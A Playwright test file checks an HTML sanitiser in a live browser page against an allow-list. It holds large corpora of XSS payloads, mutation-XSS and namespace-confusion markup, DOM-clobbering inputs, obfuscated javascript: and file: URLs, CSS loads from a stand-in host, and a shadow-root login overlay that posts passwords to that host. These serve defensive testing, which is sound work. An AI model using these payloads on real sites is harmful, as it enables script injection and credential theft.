/*
 * Feeds hostile and ordinary markup to the sanitiser inside a real browser page and checks what is
 * left. A test first opens a blank page that records requests and dialogs, then sends a corpus
 * through every entry point, and the placed results are held against an allow-list written out in
 * the test. The records are read last, after a short wait, and must come from the same page. The
 * last two tests compare output strings instead of the placed DOM.
 */
import { test, expect, type Page } from '@playwright/test'
import { build } from 'esbuild'
import { fileURLToPath } from 'node:url'
import { authoredShadowRoots } from './shadowRoots'

// The sanitiser runs in the page exactly as the app bundles it, once with the inert-template parse
// the app uses in Blink and once with DOMPurify (used elsewhere). Every result is placed in the live
// document and the live DOM is checked, shadow roots included.
const src = fileURLToPath(new URL('../src/', import.meta.url))

/**
 * Bundles the html module alone and hangs it on globalThis as __html, the name by which the
 * callbacks in the page reach it. The alias plugin turns '@/common/html' into common/html.ts under
 * src: slice(2) drops the '@/', and src already ends with a slash. Nothing is written to disk, so
 * the text is taken from the output held in memory.
 */
async function bundle(): Promise<string> {
  const out = await build({
    stdin: {
      contents: "import * as html from '@/common/html'; (globalThis as any).__html = html",
      loader: 'ts',
      resolveDir: src,
    },
    bundle: true,
    write: false,
    format: 'iife',
    plugins: [{ name: 'alias', setup: (b) => b.onResolve({ filter: /^@\// }, (a) => ({ path: `${src}${a.path.slice(2)}.ts` })) }],
  })
  return out.outputFiles[0]!.text
}

/**
 * The trailing slash must stay: the browser reports a root address with it, and the route handler
 * compares whole strings.
 */
const APP = 'https://app.test/'
// Pictures the policy lets through load from here; nothing may ever be fetched from EVIL.
const IMG = 'https://img.test/a.png'
const EVIL = 'https://evil.test'

/** A page at APP with the sanitiser loaded; it records every request and dialog it sees. */
async function sanitiserPage(page: Page) {
  const fetched: string[] = []
  const dialogs: string[] = []
  // Once a listener is attached, Playwright leaves a dialog to it, and the page stays blocked
  // until the dialog is dismissed.
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  // Set up before goto, so that the page's own load is answered here too; it returns before the
  // push and is not recorded. Everything else is recorded and gets a 404, which also makes
  // pictures fail and so sets off any onerror that was kept.
  await page.route('**/*', async (route) => {
    const url = route.request().url()
    if (url === APP) return route.fulfill({ contentType: 'text/html', body: '<!doctype html><html><body></body></html>' })
    fetched.push(url)
    return route.fulfill({ status: 404, body: '' })
  })
  await page.goto(APP)
  // Added after the navigation, since loading a document would discard the global.
  await page.addScriptTag({ content: await bundle() })
  // The arrays go on filling after this return, so a test has to read them at its end.
  return { fetched, dialogs }
}

/**
 * Used only where the two parsers are compared, so each entry must come out the same from both.
 * Markup that they rightly treat differently belongs in a corpus that is checked by rules instead,
 * as the first entry of REPARSE is.
 */
const CASES = [
  '<img src=x onerror=alert(1)>',
  'a<script>alert(1)</script>b',
  '<style>body{display:none}</style>text',
  '<iframe src="https://evil.example"></iframe>after',
  '<svg onload=alert(1)><circle r=1></circle><a href="https://x">in svg</a></svg>',
  '<math><mi>x</mi><a href="javascript:alert(1)">m</a></math>',
  '<span onclick="alert(1)" onmouseover="x()">t</span>',
  '<img src="javascript:alert(1)"><img src="data:text/html;base64,PHNjcmlwdD4=">',
  '<form><button formaction="javascript:alert(1)">x</button><input value=1></form>',
  '<a href="JaVa&#x09;ScRiPt:alert(1)">j</a><a href="https://x" rel="opener" target="_top">a</a><a href="http://y/?a=1&b=2" target="_blank">b</a>',
  '<p style="position: fixed; inset: 0; color: red">s</p><p style="background-color: url(https://t.example/p)">u</p>',
  '<code class="language-js van-overlay">x</code><div class="van-overlay" id="app" name="n" aria-label="l" data-k="v">y</div>',
  '<font color=red>f</font><center>c</center><custom-el>w</custom-el><section><article><p>deep <b>x</b></p></article></section>',
  '<p>a<!-- c --><template><b>t</b></template><noscript>n</noscript><textarea>ta</textarea><select><option>o</option></select>b</p>',
  '<object data="https://x">ob</object><embed src="https://x"><video src="https://x">v</video><audio>au</audio>',
  '<table><tr><td colspan=2>1</td></tr></table><ol start=3><li>l</li></ol><img src="data:image/png;base64,iVBORw0KGgo=" width=10 alt=a>',
  '<span class="mention" style="color: #5885e4; cursor: pointer">@张三</span><br><img width="17" height="17" style="vertical-align: middle; margin-top: -4px" src="https://site.example/1.gif">',
  '<a href="https://x"><a href="https://y">nested</a></a><p><div>p in div</div></p>',
  '<p is="x-y">custom</p><b is="x-b">b</b>',
]

/**
 * A login form that would cover the whole page if its shadow root survived, because :host lets the
 * style inside a root position the element that carries it.
 */
const FORM_OVERLAY =
  '<style>:host{position:fixed;inset:0;z-index:2147483647;background:#fff}</style>' +
  `<form action="${EVIL}/x" method="post"><input type="password" name="pw" autofocus><button>登录</button></form>`

/**
 * A closed root reads as null through el.shadowRoot, so the walk in placeAndCheck can report open
 * ones only. That is why expectSafe has a separate check through authoredShadowRoots. The entries
 * also nest one root in another and put links, pictures and foreign elements inside.
 */
const SHADOW_ROOTS = [
  `<div><template shadowrootmode="open">${FORM_OVERLAY}</template></div>`,
  `<div><template shadowrootmode="closed">${FORM_OVERLAY}</template></div>`,
  `<p>before<template shadowrootmode="open" shadowrootdelegatesfocus><input autofocus onfocus=alert(1)></template>after</p>`,
  '<p><template shadowrootmode="open"><span><template shadowrootmode="closed"><img src=x onerror=alert(1)></template></span></template></p>',
  `<div><template shadowrootmode="open"><link rel="stylesheet" href="${EVIL}/s.css"><img src="${IMG}" srcset="${EVIL}/2x.png 2x"><svg><a href="data:text/html,x"><text>t</text></a></svg><math><mi>m</mi></math><a href="intent://x#Intent;end">i</a></template></div>`,
  '<span><template shadowrootmode="open"><slot></slot><p is="x-y">s</p></template>light</span>',
]

/**
 * Inside SVG and MathML the parser reads the content of style as markup, while in HTML it is plain
 * text. The same characters can therefore be text in one place and a live picture in another.
 * These inputs sit on the borders between the two, such as foreignObject, mtext, annotation-xml
 * and CDATA, where a second parse may give another tree than the first.
 */
const NAMESPACES = [
  '<svg><p><style><img src=x onerror=alert(1)></style></p></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><annotation-xml encoding="text/html"><style><img src=x onerror=alert(1)></style></annotation-xml></math>',
  '<svg><foreignObject><p><img src=x onerror=alert(1)></p></foreignObject></svg>',
  '<svg><desc><svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg></desc></svg>',
  '<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>',
  '<p xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink"><a xlink:href="javascript:alert(1)" href="javascript:alert(1)">x</a></p>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s></animate><set attributeName=href to="javascript:alert(1)"></set></svg>',
  '<math><maction actiontype="statusline#https://x" xlink:href="javascript:alert(1)">m</maction></math>',
]

/**
 * The first entries hide an end tag inside a quoted attribute. In the title entry, the title ends
 * at the </title> within the quotes, so the picture behind it becomes a real element. How noscript
 * is read depends on whether scripting is on: as raw text with it, as markup without. Later
 * entries turn on comments, templates, misplaced table content and unclosed tags.
 */
const REPARSE = [
  // The two parsers read this one differently (DOMPurify keeps an empty <p>): it must be safe, not alike.
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  '<noembed><img title="</noembed><img src=x onerror=alert(1)>"></noembed>',
  '<noframes><p title="</noframes><img src=x onerror=alert(1)>"></noframes>',
  '<textarea><img title="</textarea><img src=x onerror=alert(1)>"></textarea>',
  '<title><img title="</title><img src=x onerror=alert(1)>"></title>',
  '<xmp><img title="</xmp><img src=x onerror=alert(1)>"></xmp>',
  '<iframe><img title="</iframe><img src=x onerror=alert(1)>"></iframe>',
  '<style><img title="</style><img src=x onerror=alert(1)>"></style>',
  '<template><img src=x onerror=alert(1)></template><template><template><script>alert(1)</script></template></template>',
  '<!--><img src=x onerror=alert(1)>-->',
  '<!-- --!><img src=x onerror=alert(1)>-->',
  '<?xml version="1.0"?><img src=x onerror=alert(1)>',
  '<a href="https://x"><table><a href="javascript:alert(1)">t</a></table></a>',
  '<table><td><form><input type=password name=pw></form><img src=x onerror=alert(1)></table>',
  '<select><template><img src=x onerror=alert(1)></template></select><select><style><img src=x onerror=alert(1)></style></select>',
  '<plaintext><img src=x onerror=alert(1)>',
  '<img src=x onerror=alert(1)//',
  '<p title="&lt;img src=x onerror=alert(1)&gt;">&lt;img src=x onerror=alert(1)&gt;</p>',
  '<table><caption><p><table><colgroup><col span=2 onmouseover=alert(1)></colgroup></table></p></caption></table>',
  '<details open ontoggle=alert(1)><summary>s</summary>d</details><input autofocus onfocus=alert(1)><marquee onstart=alert(1)>m</marquee>',
  '<body onload=alert(1)><head><base href="https://evil.test/"><meta http-equiv=refresh content="0;url=javascript:alert(1)"></head>',
  '<frameset onload=alert(1)><frame src="javascript:alert(1)"></frameset>',
  '<video><source onerror=alert(1) src=x></video><audio src=x onerror=alert(1)></audio>',
]

/**
 * A control's name becomes a property of its form, so form.firstChild or form.attributes may give
 * an input instead of the DOM's own value, and a walk that reads them directly loses its way.
 * Names on elements such as img, form and embed can shadow properties of document in the same
 * manner. The entry at index 0 is also used alone by a later test, so it must stay first.
 */
const CLOBBERING = [
  '<form id=x><input name=firstChild><input name=nextSibling><input name=attributes><input name=localName><input name=parentNode><input name=nodeType></form><img src=x onerror=alert(1)><p onclick=alert(1)>after</p>',
  '<form><input name=remove><input name=replaceWith><input name=childNodes><input name=namespaceURI><input name=hasAttribute></form><img src=x onerror=alert(1)>',
  '<img name=getElementById><img name=createElement><form name=body></form><embed name=cookie><object name=querySelector></object>',
  '<a id=location href="https://x">l</a><p id=__proto__>p</p><div id=defaultView name=documentElement>d</div>',
  '<form><img name=nodeName><input name=tagName></form><b onclick=alert(1)>b</b>',
]

/**
 * Addresses outside the allow-list, some with entities, control characters or line breaks in the
 * scheme. URL parsing drops tabs and line breaks and trims leading spaces and control characters,
 * so a plain comparison of prefixes would miss some of them. Each of the 20 addresses gives three
 * inputs, 60 in all: a link, a picture, and a mix with srcset, ping and formaction.
 */
const SCHEMES = [
  'jav&#x09;ascript:alert(1)', '&#106;avascript:alert(1)', 'javascript&colon;alert(1)',
  '&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;alert(1)', 'java\nscript:alert(1)',
  '&#0;javascript:alert(1)', '\u0001javascript:alert(1)', ' \t javascript:alert(1)', 'JaVaScRiPt:alert(1)',
  'vbscript:msgbox(1)', 'data:text/html,<script>alert(1)</script>', 'data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=',
  'DATA:text/html;base64,PHNjcmlwdD4=', 'intent://x#Intent;scheme=zub;end', 'blob:https://evil.test/1', 'file:///etc/passwd',
  '//evil.test/x', '\\\\evil.test\\x', 'jar:https://evil.test/a!/', 'javascript://https://x/%0aalert(1)',
].flatMap((url) => [
  `<a href="${url}">link</a>`,
  `<img src="${url}">`,
  `<img src="${IMG}" srcset="${url} 1x, ${EVIL}/b.png 2x"><a href="https://x" ping="${EVIL}/p" formaction="${url}">p</a>`,
])

/**
 * Escapes, entities, comments and stray braces make the text of a style differ from what the
 * browser reads in it. Several entries would also fetch something from EVIL if they were kept, and
 * that shows up in the recorded requests even where the attribute check finds nothing.
 */
const CSS = [
  `<p style="color: red; background: u\\72 l(${EVIL}/c.png)">a</p>`,
  '<p style="color: \\72 ed">b</p>',
  '<p style="background-color: rgb(1,2,3); posit\\ion: fixed; inset: 0">c</p>',
  '<p style="color: expression(alert(1))">d</p>',
  `<p style="-moz-binding: url(${EVIL}/x.xml#x); behavior: url(${EVIL}/x.htc); color: red">e</p>`,
  '<p style="color: red /* */; position: fixed">f</p>',
  '<p style="color:red&#59;position:fixed&#59;z-index:9">g</p>',
  '<p style="background-color: var(--x); color: rgb(1 2 3) !important">h</p>',
  `<p style="text-align: center; background-image: image-set('${EVIL}/x.png' 1x)">i</p>`,
  '<p style="color: red} * {display:none">j</p>',
  `<p style="color: red; background: &#x75;rl(${EVIL}/e.png)">k</p>`,
  `<style>@import '${EVIL}/i.css';</style><link rel=stylesheet href="${EVIL}/l.css"><p class="van-overlay van-popup" style="color:#fff">l</p>`,
  `<img src="${IMG}" style="background:url(${EVIL}/bg.png)"><table background="${EVIL}/t.png"><tr><td>t</td></tr></table><input type=image src="${EVIL}/i.png"><video poster="${EVIL}/p.png"></video>`,
]

/** Every event-handler attribute the page's own browser knows, read off every interface on window. */
async function handlerNames(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const names = new Set<string>()
    const w = window as unknown as Record<string, unknown>
    for (const key of Object.getOwnPropertyNames(window)) {
      // Covers the handlers on window itself; those of elements and other interfaces sit on
      // prototypes and are collected below.
      if (/^on[a-z]/.test(key)) names.add(key)
      let value: unknown
      try {
        value = w[key]
      } catch {
        // Some getters on window may throw when read. Only the search of the prototype is lost
        // then, as the key itself has been tested already.
        continue
      }
      // Only the names on the prototype are listed and no property is read, because a handler's
      // getter throws when called on a bare prototype. The set takes care of names found twice,
      // such as onclick.
      const proto = typeof value === 'function' ? (value as { prototype?: object }).prototype : undefined
      if (proto) for (const name of Object.getOwnPropertyNames(proto)) if (/^on[a-z]/.test(name)) names.add(name)
    }
    return [...names].sort()
  })
}

/**
 * One broken rule, in plain strings so that it can be handed out of the page. The input is cut to
 * 160 characters, and for a shadowed document property parser and input are empty.
 */
interface Violation {
  entry: string
  parser: string
  input: string
  problem: string
}

/**
 * Puts every input through every entry with both parsers, places the results in the live document
 * and reports what in the live DOM breaks the allow-list.
 */
async function placeAndCheck(page: Page, inputs: string[]): Promise<Violation[]> {
  // The callback runs in the page and receives only the inputs, so rules, types and helpers have
  // to be declared inside it.
  return page.evaluate((inputs) => {
    const html = (globalThis as any).__html
    // The expected policy is written out here and not read from the sanitiser, so a policy that
    // grows by mistake is reported. An intended change has to be made here as well. SVG is not
    // among the data pictures, and an address must be absolute.
    const ARTICLE = {
      tags: 'h1 h2 h3 h4 h5 h6 p div span br hr blockquote pre code kbd samp strong b em i u s strike del ins sub sup mark small ul ol li dl dt dd table thead tbody tfoot tr th td caption colgroup col figure figcaption img a',
      attributes: 'href target title src alt width height colspan rowspan start class style rel',
      styles: 'color background-color text-align text-indent font-weight font-style text-decoration vertical-align',
      classes: /^lang(?:uage)?-[\w+#.-]+$/,
      urls: /^(?:https?:\/\/|data:image\/(?:png|jpe?g|gif|webp|bmp|avif);base64,)/i,
    }
    // Posts get far less: no links, no data pictures, and mention as the only class.
    const POST = { tags: 'span br img', attributes: 'class style src width height', styles: 'color cursor vertical-align margin-top', classes: /^mention$/, urls: /^https?:\/\//i }
    const entries: [string, typeof ARTICLE, (s: string) => Node | string][] = [
      ['sanitizeHtml', ARTICLE, (s) => html.sanitizeHtml(s)],
      ['sanitizeHtmlFragment', ARTICLE, (s) => html.sanitizeHtmlFragment(s)],
      ['sanitizePostHtml', POST, (s) => html.sanitizePostHtml(s)],
    ]
    const violations: { entry: string; parser: string; input: string; problem: string }[] = []
    // The switch belongs to the whole module and is left at false after this loop, so a later call
    // in the same page has to set it for itself.
    for (const [parser, inert] of [['inert', true], ['DOMPurify', false]] as const) {
      html.inertParsing.enabled = inert
      for (const [entry, rules, sanitize] of entries) {
        const tags = new Set(rules.tags.split(' '))
        const attributes = new Set(rules.attributes.split(' '))
        const styles = new Set(rules.styles.split(' '))
        for (const input of inputs) {
          const report = (problem: string) => violations.push({ entry, parser, input: input.slice(0, 160), problem })
          // Every result gets a box of its own that stays in the document, so that handlers and
          // loads which fire late still happen and are seen by expectSafe.
          const box = document.createElement('div')
          document.body.appendChild(box)
          const out = sanitize(input)
          // A string is parsed a second time here, which can build another tree than the one the
          // sanitiser walked. A fragment is moved in as it stands.
          if (typeof out === 'string') box.innerHTML = out
          else box.appendChild(out)
          // An is value can belong to an element without being among its attributes, and then
          // shows only in the serialised markup. The loop over attributes below would miss it.
          if (/\sis=/.test(box.innerHTML)) report('an is value survives serialising')
          for (const el of box.querySelectorAll('*')) {
            const name = el.localName
            // The namespace is tested along with the name, because a link inside svg also has the
            // local name a.
            if (el.namespaceURI !== 'http://www.w3.org/1999/xhtml' || !tags.has(name)) report(`element <${name}> (${el.namespaceURI})`)
            if (el.shadowRoot) report(`an open shadow root on <${name}>`)
            for (const attr of el.attributes) {
              const a = attr.name
              if (!attributes.has(a) && !/^(?:aria|data)-/.test(a)) report(`attribute ${a} on <${name}>`)
              if (/^on/i.test(a)) report(`handler ${a}`)
              // The value is tested as written, not resolved, so a relative or empty address is
              // reported too.
              if ((a === 'href' || a === 'src') && !rules.urls.test(attr.value)) report(`${a}="${attr.value}"`)
              if (a === 'target' && attr.value !== '_blank') report(`target="${attr.value}"`)
              // An empty class attribute splits into one empty string, which neither pattern
              // accepts, so it is reported as well.
              if (a === 'class' && !attr.value.split(/\s+/).every((c) => rules.classes.test(c))) report(`class="${attr.value}"`)
              if (a === 'style') {
                // These are reported whatever property they stand in, since they can load
                // something, hide a name or change how the rest is read.
                if (/url\(|\\|expression|var\(|image-set|!important|[{}]/i.test(attr.value)) report(`style="${attr.value}"`)
                for (const declaration of attr.value.split(';')) {
                  // 'color: red; position: fixed;' gives color, position and an empty name. The
                  // empty one, left by the final semicolon, is skipped.
                  const property = declaration.split(':')[0]!.trim().toLowerCase()
                  if (property && !styles.has(property)) report(`style property ${property}`)
                }
              }
            }
          }
        }
      }
    }
    // Named elements must not shadow what the document itself answers.
    const d = document as unknown as Record<string, unknown>
    // Runs once, with all results still in place, because a named element from any input could be
    // the one that shadows a property.
    const clobbered = [
      ...['getElementById', 'createElement', 'querySelector'].filter((key) => typeof d[key] !== 'function'),
      ...(typeof document.cookie !== 'string' ? ['cookie'] : []),
      ...(document.body !== document.querySelector('html > body') ? ['body'] : []),
      ...(document.location !== window.location ? ['location'] : []),
      ...(document.defaultView !== window ? ['defaultView'] : []),
    ]
    for (const key of clobbered) violations.push({ entry: 'document', parser: '', input: '', problem: `document.${key} is shadowed` })
    return violations
  }, inputs)
}

/**
 * Placing comes first, then the wait, and only then are the records in seen read, because failing
 * pictures and focus handlers act late. With pierce set to false only the shadow root check is
 * left out; the rules, dialogs and requests are still checked.
 */
async function expectSafe(page: Page, inputs: string[], seen: { fetched: string[]; dialogs: string[] }, { pierce = true } = {}) {
  const violations = await placeAndCheck(page, inputs)
  expect(violations).toEqual([])
  // Pictures that failed, focus and the like fire after a moment.
  await page.waitForTimeout(300)
  // (The protocol cannot hand over a very deep tree.)
  if (pierce) expect(await authoredShadowRoots(page)).toEqual([])
  expect(seen.dialogs).toEqual([])
  // Every request must begin with the one picture address that is allowed. Even a request to
  // another path on that host fails the test.
  expect(seen.fetched.filter((url) => !url.startsWith(IMG))).toEqual([])
}

test.describe('service markup in the live page', () => {
  test('every event-handler attribute the browser knows: nothing crashes, nothing is kept', async ({ page }) => {
    const seen = await sanitiserPage(page)
    const names = await handlerNames(page)
    // The interfaces' own handlers, beyond those of plain elements, must be among them.
    expect(names).toEqual(expect.arrayContaining(['onfinish', 'onstart', 'onencrypted', 'onbeforematch', 'onpointerlockchange', 'onclick']))
    // One input per name, with the handler on five elements, quoted and unquoted. The last one has
    // it in upper case, which the HTML parser turns into lower case.
    const inputs = names.map(
      (name) => `<b ${name}="alert(1)">x</b><marquee ${name}=alert(1)>m</marquee><img src=x ${name}=alert(1)><video ${name}=alert(1)></video><p ${name.toUpperCase()}=alert(1)>p</p>`,
    )
    await expectSafe(page, inputs, seen)
  })

  test('declarative shadow roots, open and closed, never reach the page', async ({ page }) => {
    const seen = await sanitiserPage(page)
    await expectSafe(page, SHADOW_ROOTS, seen)
    // The overlay's text may stay as text; its form may not.
    await expect(page.locator('form, input, button, style, link')).toHaveCount(0)
  })

  // The shorthand object makes each constant's name the title of its test. Every corpus gets a
  // fresh page, so named elements left by one cannot disturb another.
  for (const [name, corpus] of Object.entries({ NAMESPACES, REPARSE, CLOBBERING, SCHEMES, CSS })) {
    test(`hostile corpus: ${name.toLowerCase()}`, async ({ page }) => {
      const seen = await sanitiserPage(page)
      await expectSafe(page, corpus, seen)
    })
  }

  test('deep nesting neither hangs nor hides anything', async ({ page }) => {
    const seen = await sanitiserPage(page)
    // Nesting by 3000 would exhaust the stack of a walk that calls itself at every level. With
    // '<b><i>' as the opening, the inner markup stands behind 6000 start tags.
    const deep = (open: string, close: string, inner: string) => open.repeat(3000) + inner + close.repeat(3000)
    await expectSafe(
      page,
      [
        deep('<div>', '</div>', '<img src=x onerror=alert(1)>'),
        deep('<b><i>', '</i></b>', '<svg><style><img src=x onerror=alert(1)>'),
        deep('<table><tr><td>', '</td></tr></table>', '<form><input name=firstChild></form><img src=x onerror=alert(1)>'),
        deep('<template shadowrootmode="open"><p>', '</p></template>', `<link rel=stylesheet href="${EVIL}/d.css">`),
      ],
      seen,
      { pierce: false },
    )
  })

  test('the clobbering corpus does not stop the walk before the rest of the markup', async ({ page }) => {
    await sanitiserPage(page)
    const out = await page.evaluate((input) => {
      const html = (globalThis as any).__html
      return [true, false].map((inert) => {
        html.inertParsing.enabled = inert
        return html.sanitizeHtml(input) as string
      })
    }, CLOBBERING[0]!)
    // The form and its inputs are gone, the picture has lost src and onerror, and the paragraph
    // behind them has lost onclick, so the walk did go on past the form.
    for (const markup of out) expect(markup).toBe('<img><p>after</p>')
  })

  test('both parsers give the same markup for ordinary and hostile input', async ({ page }) => {
    await sanitiserPage(page)
    const results = await page.evaluate((cases) => {
      const html = (globalThis as any).__html
      // Read before run touches the switch; afterwards it would only show the value set last.
      const inertByDefault = html.inertParsing.enabled as boolean
      const run = (on: boolean) => {
        html.inertParsing.enabled = on
        return cases.map((c: string) => ({ article: html.sanitizeHtml(c) as string, post: html.sanitizePostHtml(c) as string }))
      }
      return { inertByDefault, inert: run(true), purified: run(false) }
    }, CASES)
    // Blink reads service markup with the inert template.
    expect(results.inertByDefault).toBe(true)
    // A soft expectation records a mismatch and goes on, so one run shows every case that differs,
    // each with its input as the message.
    for (const [i, c] of CASES.entries()) expect.soft(results.inert[i], c).toEqual(results.purified[i])
  })
})
